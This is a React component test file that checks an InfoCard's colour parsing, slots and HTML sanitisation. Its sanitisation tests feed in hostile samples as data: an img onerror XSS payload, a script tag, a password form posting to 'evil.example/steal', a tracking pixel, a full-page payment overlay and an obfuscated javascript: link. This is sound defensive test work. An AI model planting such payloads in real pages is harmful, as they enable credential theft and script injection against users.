import { render } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { InfoCard, infoCardColor } from './InfoCard';

afterEach(() => {
  vi.restoreAllMocks();
});

describe('InfoCard', () => {
  it.each([
    ['mox-bg-primary-50 rounded', 'primary-50'],
    ['shadow mox-bg-warning', 'warning'],
    ['rounded', undefined],
    [undefined, undefined],
  ])('takes the colour of %j as %j', (color, expected) => {
    expect(infoCardColor(color)).toBe(expected);
  });

  it('shows the title and the sanitised text in their slots', () => {
    const { container } = render(
      <InfoCard title="Let op" text={'<b>Vet</b><img src="x" onerror="alert(1)"><script>alert(2)</script>'} />,
    );
    expect(container.querySelector('mox-card > [slot="header"].mox-margin-bottom-8')).toHaveTextContent('Let op');
    const text = container.querySelector('mox-card > [slot="subheader"]')!;
    expect(text.innerHTML).toContain('<b>Vet</b>');
    expect(text.innerHTML).not.toContain('onerror');
    expect(text.innerHTML).not.toContain('script');
  });

  it('hands the colour, the alignment and the icon slot to the card', () => {
    vi.spyOn(globalThis, 'fetch').mockResolvedValue(new Response('<svg viewBox="0 0 1 1"></svg>'));
    const { container } = render(
      <InfoCard color="shadow mox-bg-warning" position="center" iconName="circle-check" iconPosition="header-start" />,
    );
    const card = container.querySelector('mox-card') as HTMLElement & { color?: string; alignment?: string };
    expect([card.color, card.alignment]).toEqual(['warning', 'center']);
    expect(card.style.getPropertyValue('--mox-card-header-font-size')).toBe(
      'var(--mox-typography-headline-sm-font-size)',
    );
    expect(card.querySelector(':scope > [slot="header-start"]')).not.toBeNull();
    expect(card.querySelector('[slot="header"], [slot="subheader"]')).toBeNull();
  });

  it('keeps forms, tracking images and overlays of the text off the page', () => {
    const { container } = render(
      <InfoCard
        text={[
          '<form action="https://evil.example/steal"><input name="password"><button>Inloggen</button></form>',
          '<img src="https://tracker.example/pixel.gif" width="1" height="1">',
          '<div style="position:fixed;inset:0;z-index:9999">Betaal hier</div>',
          '<a href="java&#x09;script:alert(1)">link</a>',
        ].join('')}
      />,
    );
    const text = container.querySelector('[slot="subheader"]')!;
    expect(text.querySelector('form, input, button, img, [style]')).toBeNull();
    expect(text.querySelector('a')?.hasAttribute('href')).toBe(false);
    expect(text).toHaveTextContent('InloggenBetaal hierlink');
  });
});
